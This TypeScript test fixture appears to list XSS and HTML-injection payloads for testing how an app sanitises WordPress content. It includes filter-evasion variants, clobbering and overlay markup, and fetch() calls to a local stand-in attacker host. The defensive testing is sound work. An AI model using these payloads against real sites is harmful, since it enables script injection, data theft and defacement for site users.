// Hostile markup, class by class, in the spellings filter-evasion lists collect: every payload tries to
// run code, leave the app, reach another host, or cover or restyle the app's own screen.
// "{{attacker}}" stands for a server of the tests' own on 127.0.0.1 that must never be reached;
// "{{origin}}" is the site itself. A payload that runs calls alert() or asks the attacker server.

export const ATTACKER_PLACEHOLDER = '{{attacker}}';
/** The attacker server's host and port, for protocol-relative addresses. */
export const ATTACKER_HOST_PLACEHOLDER = '{{attacker-host}}';
const A = ATTACKER_PLACEHOLDER;
/**
 * Used where the markup already supplies the two slashes, as in s-protocol-relative. The full
 * origin would put a second scheme after them and make a different, broken address. This
 * placeholder does not contain the other one, because a hyphen follows the shared word where the
 * other has its closing braces, so replacing one cannot damage the other.
 */
const AH = ATTACKER_HOST_PLACEHOLDER;
/**
 * withAttacker does not touch this placeholder. Whoever serves the payloads has to replace it in a
 * separate step, or the pictures and links that should point at the site stay unusable addresses.
 */
const SITE = '{{origin}}';
/** A picture of the site that the hostile content may show legitimately. */
export const SITE_PICTURE_PATH = '/wp-content/uploads/hostile/cup.svg';
/**
 * An address on the site that is meant to load, for payloads where the picture itself is not the
 * problem. h-img-onload depends on that: a browser fires onload just for a picture that arrived,
 * so with a missing file the handler would stay silent and the test would prove nothing. In
 * u-srcset and u-picture-source it is the harmless address beside the hostile one.
 */
const PICTURE = SITE + SITE_PICTURE_PATH;

/**
 * A closed list, so a misspelt class in the corpus fails the type check instead of quietly forming
 * a group of its own. A new class has to be added here before an entry can use it.
 */
export type PayloadClass =
  | 'script'
  | 'handler'
  | 'url'
  | 'frame'
  | 'svg-math'
  | 'meta-base'
  | 'style'
  | 'obfuscated'
  | 'clobbering'
  | 'layout'
  | 'broken';

/**
 * One hostile fragment as plain data, with nothing executed here. framed needs just the id and the
 * html; the class and the swallowsRest mark are there for the code that uses the corpus. Before
 * expecting the text from after() to show, a check has to look at swallowsRest, since for those
 * entries its absence is correct.
 */
export interface Payload {
  /**
   * Must be unique, because it names the payload in the marker texts and, where run is used, in
   * the dialog and in the requested path, so a failure can be traced to one entry. It is inserted
   * without escaping into quoted script strings, attributes and text, so keep to letters, digits
   * and hyphens: a quote would change the payload around it. The first letter follows the class,
   * such as f for frame or v for svg-math.
   */
  id: string;
  /**
   * Says what the entry is there to try, not which tag it uses: an img with an onerror handler
   * turns up under handler, svg-math and broken alike. Entries of one class stand together in the
   * corpus.
   */
  kind: PayloadClass;
  html: string;
  /**
   * The payload opens an element that, as in any HTML parser, takes everything after it as its own
   * text (an unclosed script, comment or textarea): the rest of that body cannot show.
   */
  swallowsRest?: boolean;
}

/** What a payload runs when it runs: a dialog and a request to the attacker server. */
const run = (id: string) => `alert('${id}');fetch('${A}/run/${id}')`;

/**
 * Builds an entry from its positions: class, id, markup, then the optional mark. When the mark is
 * false the key is left out entirely instead of being stored as false, so most entries have just
 * three fields and swallowsRest reads as undefined on them. Test it for truth rather than
 * comparing it with false.
 */
const p = (kind: PayloadClass, id: string, html: string, swallowsRest = false): Payload => ({
  id,
  kind,
  html,
  ...(swallowsRest ? { swallowsRest } : {}),
});

/**
 * The type stops code from adding or removing entries, but the objects themselves are not frozen,
 * so treat them as shared and make copies to change them. Not every entry tries to run something:
 * the layout ones are just very large. l-deep-nesting repeats a 5-character opening tag and a
 * 6-character closing tag 3000 times around a 4-character word, which makes 15000 + 18000 + 4 =
 * 33004 characters. Some entries raise a dialog without their id in it, so a check for dialogs
 * should count whatever appears.
 */
export const CORPUS: readonly Payload[] = [
  // Script elements in every spelling.
  p('script', 's-plain', `<script>${run('s-plain')}</script>`),
  p('script', 's-upper', `<SCRIPT>${run('s-upper')}</SCRIPT>`),
  p('script', 's-mixed', `<ScRiPt>${run('s-mixed')}</sCrIpT>`),
  p('script', 's-src', `<script src="${A}/script.js"></script>`),
  p('script', 's-src-unquoted', `<SCRIPT SRC=${A}/script2.js></SCRIPT>`),
  p('script', 's-protocol-relative', `<script src=//${AH}/x.js></script>`),
  p('script', 's-slash-attr', `<script/xss src="${A}/script3.js"></script>`),
  p('script', 's-module', `<script type="module">import('${A}/module.js')</script>`),
  p('script', 's-double-open', `<<script>${run('s-double-open')}//<</script>`),
  p('script', 's-split-name', `<scr<script>ipt>${run('s-split-name')}</scr</script>ipt>`),
  p('script', 's-gt-in-attr', `<script a=">" src="${A}/script4.js"></script>`),
  p('script', 's-breakout-attr', `"><script>${run('s-breakout-attr')}</script>`),
  p('script', 's-after-title', `</title><script>${run('s-after-title')}</script>`),
  p('script', 's-after-textarea', `</textarea><script>${run('s-after-textarea')}</script>`),
  p('script', 's-in-comment', `<!--<script>${run('s-in-comment')}</script>-->`),
  p('script', 's-cdata', `<![CDATA[<script>${run('s-cdata')}</script>]]>`),
  p('script', 's-nul', `<scr\u0000ipt>${run('s-nul')}</scr\u0000ipt>`),
  p('script', 's-xlink', `<script xlink:href="${A}/script5.js"></script>`),
  p('script', 's-event-for', `<script for=window event=onload>${run('s-event-for')}</script>`),

  // Event-handler attributes.
  p('handler', 'h-img-onerror', `<img src=x onerror=alert('h-img-onerror')>`),
  p(
    'handler',
    'h-img-onerror-missing',
    `<img src="${SITE}/wp-content/uploads/missing.png" onerror="${run('h-img-onerror-missing')}">`,
  ),
  p('handler', 'h-img-onload', `<img src="${PICTURE}" onload="${run('h-img-onload')}">`),
  p('handler', 'h-body-onload', `<body onload="${run('h-body-onload')}">`),
  p('handler', 'h-svg-onload', `<svg onload="${run('h-svg-onload')}"></svg>`),
  p(
    'handler',
    'h-details-ontoggle',
    `<details open ontoggle="${run('h-details-ontoggle')}"><summary>s</summary>d</details>`,
  ),
  p('handler', 'h-input-autofocus', `<input autofocus onfocus="${run('h-input-autofocus')}">`),
  p('handler', 'h-video-source', `<video><source onerror="${run('h-video-source')}"></video>`),
  p('handler', 'h-marquee', `<marquee onstart="${run('h-marquee')}">m</marquee>`),
  p(
    'handler',
    'h-div-mixed-case',
    `<div OnMoUsEoVeR="${run('h-div-mixed-case')}" onclick=alert(1)>hover me</div>`,
  ),
  p('handler', 'h-anchor-onclick', `<a onclick="${run('h-anchor-onclick')}">tap me</a>`),
  p('handler', 'h-eval-src', `<img src=x:alert(alt) onerror=eval(src) alt=0>`),
  p(
    'handler',
    'h-animationstart',
    `<p onanimationstart="${run('h-animationstart')}" style="animation:x 1s">p</p>`,
  ),
  p('handler', 'h-slash-separator', `<img/src=x/onerror=alert('h-slash-separator')>`),
  p('handler', 'h-newline-separator', `<img src=x\nonerror\n=\nalert('h-newline-separator')>`),
  p('handler', 'h-pageshow', `<body onpageshow="${run('h-pageshow')}">`),

  // Active addresses in links, pictures, forms and srcset.
  p('url', 'u-js-link', `<a href="javascript:${run('u-js-link')}">js link</a>`),
  p('url', 'u-js-link-case', `<a href="JaVaScRiPt:alert('u-js-link-case')">case link</a>`),
  p('url', 'u-js-link-tab', `<a href="jav&#x09;ascript:alert('u-js-link-tab')">tab link</a>`),
  p('url', 'u-js-link-newline', `<a href="jav&#x0A;ascript:alert('u-js-link-newline')">nl link</a>`),
  p(
    'url',
    'u-js-link-decimal',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert('u-js-link-decimal')">decimal link</a>`,
  ),
  p(
    'url',
    'u-js-link-hex',
    `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert('u-js-link-hex')">hex link</a>`,
  ),
  p(
    'url',
    'u-js-link-padded',
    `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert('u-js-link-padded')">padded link</a>`,
  ),
  p(
    'url',
    'u-js-link-colon-entity',
    `<a href="javascript&colon;alert('u-js-link-colon-entity')">colon link</a>`,
  ),
  p('url', 'u-js-link-spaces', `<a href="  \t javascript:alert('u-js-link-spaces')">space link</a>`),
  p('url', 'u-js-link-comment', `<a href="javascript://%0Aalert('u-js-link-comment')">comment link</a>`),
  p('url', 'u-vbscript-link', `<a href="vbscript:msgbox('u-vbscript-link')">vb link</a>`),
  p(
    'url',
    'u-data-link',
    `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data link</a>`,
  ),
  p(
    'url',
    'u-data-link-plain',
    `<a href="data:text/html,<script>alert('u-data-link-plain')</script>">plain data link</a>`,
  ),
  p('url', 'u-outside-link', `<a href="${A}/away" target="_blank" ping="${A}/ping">outside link</a>`),
  p('url', 'u-relative-link', `<a href="/wp-admin/">relative link</a>`),
  p('url', 'u-js-img', `<img src="javascript:alert('u-js-img')">`),
  p('url', 'u-vbscript-img', `<img src="vbscript:msgbox('u-vbscript-img')">`),
  p(
    'url',
    'u-data-svg-img',
    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>">`,
  ),
  p('url', 'u-attacker-img', `<img src="${A}/picture.png">`),
  p('url', 'u-srcset', `<img src="${PICTURE}" srcset="javascript:alert('u-srcset') 1x, ${A}/srcset.png 2x">`),
  p('url', 'u-picture-source', `<picture><source srcset="${A}/source.png"><img src="${PICTURE}"></picture>`),
  p(
    'url',
    'u-form-action',
    `<form action="javascript:alert('u-form-action')"><input type="submit" value="send form"></form>`,
  ),
  p(
    'url',
    'u-form-attacker',
    `<form action="${A}/form" method="post"><input name="q" value="x"><button>post form</button></form>`,
  ),
  p('url', 'u-formaction', `<button formaction="javascript:alert('u-formaction')">formaction</button>`),
  p(
    'url',
    'u-table-background',
    `<table background="javascript:alert('u-table-background')"><tr><td background="${A}/td.png">cell</td></tr></table>`,
  ),
  p('url', 'u-input-image', `<input type="image" src="${A}/input.png">`),
  p('url', 'u-video-poster', `<video poster="${A}/poster.png" src="${A}/video.mp4"></video>`),
  p('url', 'u-audio', `<audio src="${A}/audio.mp3" autoplay></audio>`),
  p('url', 'u-bgsound', `<bgsound src="${A}/sound.mid">`),
  p('url', 'u-lowsrc', `<img lowsrc="javascript:alert('u-lowsrc')" dynsrc="${A}/dyn.avi">`),
  p('url', 'u-area', `<map name=m><area href="javascript:alert('u-area')" shape=rect coords=0,0,9,9></map>`),

  // Frames, objects, embeds.
  p('frame', 'f-iframe', `<iframe src="${A}/frame"></iframe>`),
  p('frame', 'f-iframe-js', `<iframe src="javascript:alert('f-iframe-js')"></iframe>`),
  p('frame', 'f-srcdoc', `<iframe srcdoc="&lt;script&gt;parent.alert('f-srcdoc')&lt;/script&gt;"></iframe>`),
  p('frame', 'f-frameset', `<frameset><frame src="${A}/frameset"></frameset>`),
  p('frame', 'f-object', `<object data="${A}/object"></object>`),
  p('frame', 'f-object-js', `<object data="javascript:alert('f-object-js')"></object>`),
  p('frame', 'f-object-param', `<object><param name="src" value="${A}/param"></object>`),
  p('frame', 'f-embed', `<embed src="${A}/embed">`),
  p('frame', 'f-embed-svg', `<embed src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">`),
  p('frame', 'f-applet', `<applet code="x.class" codebase="${A}/"></applet>`),
  p('frame', 'f-portal', `<portal src="${A}/portal"></portal>`),

  // SVG and MathML.
  p('svg-math', 'v-svg-script', `<svg><script>${run('v-svg-script')}</script></svg>`),
  p(
    'svg-math',
    'v-svg-animate',
    `<svg><animate onbegin="${run('v-svg-animate')}" attributeName="x" dur="1s"/></svg>`,
  ),
  p(
    'svg-math',
    'v-svg-set',
    `<svg><a><set attributeName="href" to="javascript:alert('v-svg-set')"/><text x=0 y=20>svg set</text></a></svg>`,
  ),
  p(
    'svg-math',
    'v-svg-xlink',
    `<svg><a xlink:href="javascript:alert('v-svg-xlink')"><text x=0 y=20>svg link</text></a></svg>`,
  ),
  p(
    'svg-math',
    'v-svg-foreign',
    `<svg><foreignObject><iframe src="${A}/foreign"></iframe></foreignObject></svg>`,
  ),
  p('svg-math', 'v-svg-use', `<svg><use href="${A}/use.svg#x"/></svg>`),
  p('svg-math', 'v-svg-image', `<svg><image href="${A}/svg-image.png"/></svg>`),
  p(
    'svg-math',
    'v-svg-style',
    `<svg><style>.app-bar{display:none}</style><img src=x onerror="${run('v-svg-style')}"></svg>`,
  ),
  p('svg-math', 'v-math-href', `<math href="javascript:alert('v-math-href')"><mi>x</mi></math>`),
  p(
    'svg-math',
    'v-math-maction',
    `<math><maction actiontype="statusline" xlink:href="javascript:alert('v-math-maction')">click</maction></math>`,
  ),
  p(
    'svg-math',
    'v-math-mglyph',
    `<math><mtext><table><mglyph><style><img src=x onerror="${run('v-math-mglyph')}">`,
    true,
  ),
  // Parsed as SVG, the rest of the body ends up inside the <style>, which is dropped.
  p(
    'svg-math',
    'v-svg-p-style',
    `<svg></p><style><a id="</style><img src=1 onerror=alert('v-svg-p-style')>">`,
    true,
  ),
  p(
    'svg-math',
    'v-noscript-title',
    `<noscript><p title="</noscript><img src=x onerror=alert('v-noscript-title')>"></noscript>`,
  ),

  // Refresh, base and other head elements.
  p('meta-base', 'm-refresh', `<meta http-equiv="refresh" content="0;url=${A}/refresh">`),
  p(
    'meta-base',
    'm-refresh-js',
    `<meta http-equiv="refresh" content="0;url=javascript:alert('m-refresh-js')">`,
  ),
  p(
    'meta-base',
    'm-refresh-data',
    `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg">`,
  ),
  p('meta-base', 'm-csp', `<meta http-equiv="Content-Security-Policy" content="script-src 'none'">`),
  p('meta-base', 'm-base', `<base href="${A}/">`),
  p('meta-base', 'm-base-target', `<base target="_blank">`),
  p('meta-base', 'm-link-import', `<link rel="import" href="${A}/import.html">`),
  p(
    'meta-base',
    'm-link-prefetch',
    `<link rel="prefetch" href="${A}/prefetch"><link rel="preload" as="script" href="${A}/preload.js">`,
  ),
  p('meta-base', 'm-link-manifest', `<link rel="manifest" href="${A}/manifest.json">`),
  p('meta-base', 'm-head', `<head><title>x</title><script src="${A}/head.js"></script></head>`),

  // Style and link elements, and CSS that covers or restyles the app.
  p('style', 'c-style-hide', `<style>body,#root{display:none!important}</style>`),
  p(
    'style',
    'c-style-chrome',
    `<style>[role=tablist],header{visibility:hidden!important;background:red!important}</style>`,
  ),
  p('style', 'c-style-import', `<style>@import '${A}/import.css';</style>`),
  p('style', 'c-style-bg', `<style>*{background:url(${A}/bg.png)!important}</style>`),
  p('style', 'c-link-css', `<link rel="stylesheet" href="${A}/sheet.css">`),
  p('style', 'c-link-css-upper', `<LINK REL="stylesheet" HREF="javascript:alert('c-link-css-upper')">`),
  p(
    'style',
    'c-cover-fixed',
    `<div style="position:fixed;inset:0;z-index:2147483647;background:#f00">COVERED</div>`,
  ),
  p(
    'style',
    'c-cover-attr-case',
    `<div STYLE="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999">COVER 2</div>`,
  ),
  p('style', 'c-style-url', `<p style="background-image:url(${A}/style-url.png)">styled p</p>`),
  p('style', 'c-style-expression', `<p style="width:expression(alert('c-style-expression'))">expr</p>`),
  p(
    'style',
    'c-style-behavior',
    `<p style="behavior:url(${A}/x.htc);-moz-binding:url(${A}/x.xml#x)">binding</p>`,
  ),
  p('style', 'c-style-escaped', `<p style="background:u\\72 l(${A}/escaped.png)">escaped</p>`),
  p('style', 'c-class-app', `<div class="app-bar tab-bar main-page post-reader__bar">class of the app</div>`),
  p('style', 'c-font-color', `<font color="red" size="7" face="Comic Sans MS">font</font><center>c</center>`),
  p('style', 'c-bgcolor', `<table bgcolor="red" width="5000"><tr><td bgcolor="blue">bg</td></tr></table>`),
  p(
    'style',
    'c-svg-fill',
    `<svg width="5000" height="5000" style="position:fixed;top:0"><rect width="5000" height="5000" fill="red"/></svg>`,
  ),

  // Entity- and case-obfuscated forms.
  p('obfuscated', 'o-escaped-text', `&lt;script&gt;alert('o-escaped-text')&lt;/script&gt;`),
  p('obfuscated', 'o-numeric-text', `&#60;script&#62;alert('o-numeric-text')&#60;/script&#62;`),
  p('obfuscated', 'o-js-escapes', `\\x3cscript\\x3ealert('o-js-escapes')\\x3c/script\\x3e`),
  p('obfuscated', 'o-percent', `%3Cscript%3Ealert('o-percent')%3C/script%3E`),
  p(
    'obfuscated',
    'o-no-semicolons',
    `<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>`,
  ),
  p('obfuscated', 'o-quote-confusion', `<IMG """><SCRIPT>${run('o-quote-confusion')}</SCRIPT>">`),
  p('obfuscated', 'o-backticks', '<IMG SRC=`javascript:alert("o-backticks")`>'),
  p('obfuscated', 'o-fromcharcode', `<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>`),
  p('obfuscated', 'o-utf7', `+ADw-script+AD4-alert('o-utf7')+ADw-/script+AD4-`),
  p('obfuscated', 'o-fullwidth', `＜script＞alert('o-fullwidth')＜/script＞`),
  p('obfuscated', 'o-bidi', `<p>\u202Egnp.exe\u202C \u2028 \uFEFF bidi</p>`),
  p('obfuscated', 'o-entity-tag-name', `<&#115;cript>alert('o-entity-tag-name')</&#115;cript>`),
  p('obfuscated', 'o-attr-entity-handler', `<img src=x &#111;nerror=alert('o-attr-entity-handler')>`),

  // DOM clobbering: names and ids that would shadow what the app's code reads.
  p('clobbering', 'd-get-element', `<img name="getElementById"><form name="body"></form>`),
  p(
    'clobbering',
    'd-ids',
    `<a id="location" name="location">loc</a><div id="root">r</div><div id="__proto__">p</div>`,
  ),
  p('clobbering', 'd-embed-name', `<embed name="cookie"><object name="defaultView"></object>`),

  // Layout: what could push the app's frame aside.
  p('layout', 'l-long-word', `<p>${'x'.repeat(3000)}</p>`),
  p('layout', 'l-long-pre', `<pre>${'y'.repeat(3000)}</pre>`),
  p('layout', 'l-huge-picture', `<img src="${PICTURE}" width="9999" height="9999">`),
  p('layout', 'l-wide-table', `<table><tr>${'<td>cell</td>'.repeat(200)}</tr></table>`),
  p('layout', 'l-deep-nesting', `${'<div>'.repeat(3000)}deep${'</div>'.repeat(3000)}`),

  // Broken and unclosed markup.
  p('broken', 'b-unclosed-tag', `<img src=x onerror=alert('b-unclosed-tag')//`),
  p('broken', 'b-stray-closers', `</div></div></p></body></html><b>stray</b>`),
  p('broken', 'b-unclosed-elements', `<div><b><i><u>unclosed`),
  p('broken', 'b-unclosed-attribute', `<p title="unclosed>open attribute</p>`, true),
  p('broken', 'b-doctype-pi', `<!DOCTYPE html><?xml version="1.0"?><?php system('x'); ?>`),
  p('broken', 'b-half-comment', `<!--> <img src=x onerror=alert('b-half-comment')> -->`),
  p('broken', 'b-bogus-comment', `</ <img src=x onerror=alert('b-bogus-comment')>>`),
  p('broken', 'b-unclosed-script', `<script>${run('b-unclosed-script')}`, true),
  p('broken', 'b-unclosed-comment', `<!-- <img src=x onerror=alert('b-unclosed-comment')>`, true),
  p('broken', 'b-unclosed-textarea', `<textarea><img src=x onerror=alert('b-unclosed-textarea')>`, true),
  p('broken', 'b-unclosed-title', `<title><img src=x onerror=alert('b-unclosed-title')>`, true),
  p('broken', 'b-unclosed-style', `<style>*{display:none}`, true),
  p('broken', 'b-plaintext', `<plaintext><img src=x onerror=alert('b-plaintext')>`, true),
  p('broken', 'b-xmp', `<xmp><img src=x onerror=alert('b-xmp')></xmp>`),
  p('broken', 'b-iframe-unclosed', `<iframe src="${A}/open"`, true),
  // A browser's parser leaves SVG and MathML at the next paragraph, and shows what a button or an
  // object holds: the rest of the body is not theirs.
  p('broken', 'b-unclosed-svg', `<svg onload="${run('b-unclosed-svg')}"><g><rect width="9" height="9"/>`),
  p('broken', 'b-unclosed-math', `<math><mi xlink:href="javascript:alert('b-unclosed-math')">x`),
  p('broken', 'b-unclosed-button', `<button onclick="${run('b-unclosed-button')}">press`),
  p('broken', 'b-unclosed-object', `<object data="${A}/unclosed-object">`),
];

/** Picture addresses a site could send (category descriptions, featured pictures). */
export const HOSTILE_PICTURE_URLS: readonly string[] = [
  `javascript:alert('pic-js')`,
  ` JaVaScRiPt:alert('pic-js-case')`,
  `java\nscript:alert('pic-js-newline')`,
  `vbscript:msgbox('pic-vb')`,
  `data:text/html,<script>alert('pic-data-html')</script>`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="alert('pic-data-svg')"><script>alert(2)</script></svg>`,
  `${A}/category.png`,
  `//${AH}/protocol-relative.png`,
  `" onerror="alert('pic-breakout')`,
  `"><script>alert('pic-breakout-tag')</script>`,
  `x" style="position:fixed;inset:0;z-index:99999`,
  `file:///etc/passwd`,
  `about:blank`,
  `${SITE}/wp-json/wp/v2/users`,
];

/** Short texts for places drawn as text only (names, titles on cards, "Time" and "Serving"). */
export const HOSTILE_TEXTS: readonly string[] = [
  `<script>alert('t-script')</script>`,
  `<img src=x onerror=alert('t-img')>`,
  `<a href="javascript:alert('t-link')">t-link</a>`,
  `<style>*{display:none}</style>`,
  `<div style="position:fixed;inset:0;background:red">t-cover</div>`,
  `&lt;script&gt;alert('t-entity')&lt;/script&gt;`,
  `&#60;img src=x onerror=alert('t-numeric')&#62;`,
  `<svg onload=alert('t-svg')>`,
  `<iframe src="${A}/t-frame"></iframe>`,
  `<meta http-equiv="refresh" content="0;url=${A}/t-refresh">`,
  `"><img src=x onerror=alert('t-breakout')>`,
  `\u202Et-bidi\u202C`,
];

/** The payload's place in a body: the texts around it show whether the rest of the body survived. */
export function before(id: string): string {
  // Plain characters with no angle bracket, ampersand or quote, so the text reads the same before
  // and after HTML parsing. The closing brackets matter when searching for it: [[before s-src]] is
  // not found inside [[before s-src-unquoted]], although one id begins with the other.
  return `[[before ${id}]]`;
}

export function after(id: string): string {
  // If this text is gone although swallowsRest is not set, the payload, or the handling of it, has
  // taken away content that belongs to the rest of the body.
  return `[[after ${id}]]`;
}

/**
 * The payload stands directly between two paragraphs, with no wrapper of its own, so whatever it
 * leaves open runs into the second paragraph. For b-unclosed-elements the open div, b, i and u are
 * followed at once by the closing marker's paragraph, which must still show. When several framed
 * payloads are joined into one body, one that swallows the rest also hides those after it, so it
 * belongs last or in a body of its own.
 */
export function framed(payload: Payload): string {
  // Placeholders are still in the result. withAttacker can be applied to the finished string,
  // because the marker texts contain none.
  return `<p>${before(payload.id)}</p>${payload.html}<p>${after(payload.id)}</p>`;
}

/** Puts the attacker server's origin ("http://127.0.0.1:<port>") in place of the placeholders. */
export function withAttacker(text: string, attackerOrigin: string): string {
  const host = new URL(attackerOrigin).host;
  // Splitting and joining replaces every occurrence, which u-outside-link needs because it carries
  // the placeholder in both href and ping; a plain string replace would change the first one
  // alone. The origin goes in as given, so pass it without a trailing slash, or the paths in the
  // payloads would start with two. Text without placeholders comes back unchanged.
  return text.split(ATTACKER_HOST_PLACEHOLDER).join(host).split(ATTACKER_PLACEHOLDER).join(attackerOrigin);
}
